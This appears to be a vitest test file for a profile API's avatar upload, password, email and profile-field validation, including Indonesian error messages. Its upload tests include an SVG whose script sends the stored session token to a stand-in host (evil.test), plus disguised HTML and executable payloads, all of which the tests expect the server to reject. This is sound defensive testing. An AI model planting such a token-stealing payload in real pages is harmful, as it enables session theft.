import { describe, expect, it } from 'vitest';
import { issueToken, userFor } from '../session';

const API = 'http://localhost:3000/api/v1';
const auth = { Authorization: 'Bearer test-token-5' };

async function send(method: string, path: string, body?: unknown, headers: Record<string, string> = auth) {
  const form = body instanceof FormData;
  const res = await fetch(API + path, {
    method,
    headers: { Accept: 'application/json', ...(form || body === undefined ? {} : { 'Content-Type': 'application/json' }), ...headers },
    body: form ? body : body === undefined ? undefined : JSON.stringify(body),
  });
  return { status: res.status, body: (await res.json().catch(() => null)) as Record<string, unknown> | null };
}

const PNG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a];
/** `size` bytes that begin with `head`. */
const fileBytes = (head: number[] | string, size: number) => {
  const out = new Uint8Array(size);
  out.set((typeof head === 'string' ? new TextEncoder().encode(head) : Uint8Array.from(head)).subarray(0, size));
  return out;
};
const photo = (size: number, type: string, head: number[] | string = PNG) => {
  const form = new FormData();
  form.append('avatar', new File([fileBytes(head, size)], 'me', { type }));
  return form;
};
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?t="+localStorage["tp-token"])</script></svg>';

describe('profile stand-in', () => {
  it.each([
    [photo(5 * 1024 * 1024 + 1, 'image/png'), 'The avatar may not be greater than 5120 kilobytes.'],
    [photo(10, 'text/plain'), 'The avatar must be an image.'],
    [new FormData(), 'The avatar field is required.'],
  ])('refuses a photo with a field message (%#)', async (form, message) => {
    const { status, body } = await send('POST', '/auth/avatar', form);
    expect(status).toBe(422);
    expect(body?.errors).toEqual({ avatar: [message] });
  });

  it.each([
    ['an SVG with a script', SVG, 'image/svg+xml'],
    ['an SVG with a script declared as PNG', SVG, 'image/png'],
    ['an HTML page declared as PNG', '<!doctype html><script>alert(1)</script>', 'image/png'],
    ['a program declared as PNG', 'MZ\x90\x00\x03\x00\x00\x00', 'image/png'],
  ])('refuses %s, and keeps no photo', async (_, head, type) => {
    const { status, body } = await send('POST', '/auth/avatar', photo(200, type, head));
    expect(status).toBe(422);
    expect(body?.errors).toEqual({ avatar: ['The avatar must be an image.'] });
    expect(userFor(new Request(API, { headers: auth }))?.avatar_url).toBeNull();
  });

  it.each([
    ['a PNG', PNG, 'image/png', 'image/png'],
    ['a WebP', 'RIFF\x10\x00\x00\x00WEBPVP8 ', 'image/webp', 'image/webp'],
    ['a JPEG named as PNG', [0xff, 0xd8, 0xff, 0xe0], 'image/png', 'image/jpeg'],
    ['a GIF', 'GIF89a', 'image/gif', 'image/gif'],
  ])('keeps %s, served as the kind its bytes show and never as a page', async (_, head, declared, served) => {
    const { status, body } = await send('POST', '/auth/avatar', photo(300, declared, head));
    expect(status).toBe(200);
    const image = await fetch(String(body?.avatar_url));
    expect(image.headers.get('content-type')).toBe(served);
    expect(image.headers.get('x-content-type-options')).toBe('nosniff');
    expect(image.headers.get('content-security-policy')).toBe('sandbox');
  });

  it('keeps an uploaded photo at an address of its own, and removes it', async () => {
    const { body } = await send('POST', '/auth/avatar', photo(5 * 1024 * 1024, 'image/png'));
    const url = String(body?.avatar_url);
    const image = await fetch(url);
    expect(image.headers.get('content-type')).toBe('image/png');
    expect((await image.arrayBuffer()).byteLength).toBe(5 * 1024 * 1024);
    expect((await send('DELETE', '/auth/avatar')).body?.avatar_url).toBeNull();
  });

  it('signs other devices out after a password change, and refuses a wrong current password', async () => {
    const other = issueToken(5);
    const wrong = await send('PUT', '/auth/password', { current_password: 'nope', password: 'rahasia123', password_confirmation: 'rahasia123' });
    expect(wrong.body?.errors).toEqual({ current_password: ['The password is incorrect.'] });
    const ok = await send('PUT', '/auth/password', { current_password: 'password123', password: 'rahasia123', password_confirmation: 'rahasia123' });
    expect(ok.status).toBe(200);
    expect(userFor(new Request(API, { headers: { Authorization: `Bearer ${other}` } }))).toBeNull();
    expect(userFor(new Request(API, { headers: auth }))?.id).toBe(5);
  });

  it.each([
    [{ email: 'nadia@wendo.test', current_password: 'password123' }, { email: ['The email has already been taken.'] }],
    [{ email: 'learner@wendo.test', current_password: 'password123' }, { email: ['The new email must differ from the current one.'] }],
    [{ email: 'x@contoh.id', current_password: '' }, { current_password: ['The current password field is required.'] }],
  ])('refuses the e-mail change %j', async (input, errors) => {
    expect((await send('PUT', '/auth/email', input)).body?.errors).toEqual(errors);
  });

  it.each([
    ['PUT', '/auth/profile', { name: 12345, headline: '', bio: '' }, { name: ['The name must be a string.'] }],
    [
      'PUT',
      '/auth/profile',
      { name: 'Budi', headline: ['a'], bio: { text: 'x' } },
      { headline: ['The headline must be a string.'], bio: ['The bio must be a string.'] },
    ],
    [
      'POST',
      '/auth/register',
      { name: { first: 'Budi' }, email: 'budi.dua@contoh.id', password: 'rahasia123', password_confirmation: 'rahasia123' },
      { name: ['The name must be a string.'] },
    ],
  ])('refuses a text field that is not text (%s %s)', async (method, path, input, errors) => {
    const before = userFor(new Request(API, { headers: auth }))?.name;
    const { status, body } = await send(method, path, input, method === 'POST' ? {} : auth);
    expect(status).toBe(422);
    expect(body?.errors).toEqual(errors);
    expect(userFor(new Request(API, { headers: auth }))?.name).toBe(before);
  });

  it('words the refusal of a text field that is not text in Indonesian', async () => {
    const { body } = await send('PUT', '/auth/profile', { name: 7 }, { ...auth, 'Accept-Language': 'id' });
    expect(body?.errors).toEqual({ name: ['Nama harus berupa teks.'] });
  });

  it('answers in Indonesian when asked', async () => {
    const { body } = await send('POST', '/auth/avatar', photo(10, 'text/plain'), { ...auth, 'Accept-Language': 'id' });
    expect(body?.errors).toEqual({ avatar: ['Foto profil harus berupa gambar.'] });
  });

  it.each([
    [
      'PUT',
      '/auth/password',
      { current_password: 'password123', password: 'ab1', password_confirmation: 'ab1' },
      { password: ['Kata sandi minimal 8 karakter.'] },
    ],
    ['PUT', '/auth/profile', { name: 'Budi', headline: 'x'.repeat(121), bio: '' }, { headline: ['Judul singkat tidak boleh lebih dari 120 karakter.'] }],
    ['PUT', '/auth/profile', { name: '', headline: '', bio: '' }, { name: ['Kolom nama wajib diisi.'] }],
  ])('writes Indonesian field messages as sentences (%s %s)', async (method, path, input, errors) => {
    expect((await send(method, path, input, { ...auth, 'Accept-Language': 'id' })).body?.errors).toEqual(errors);
  });
});
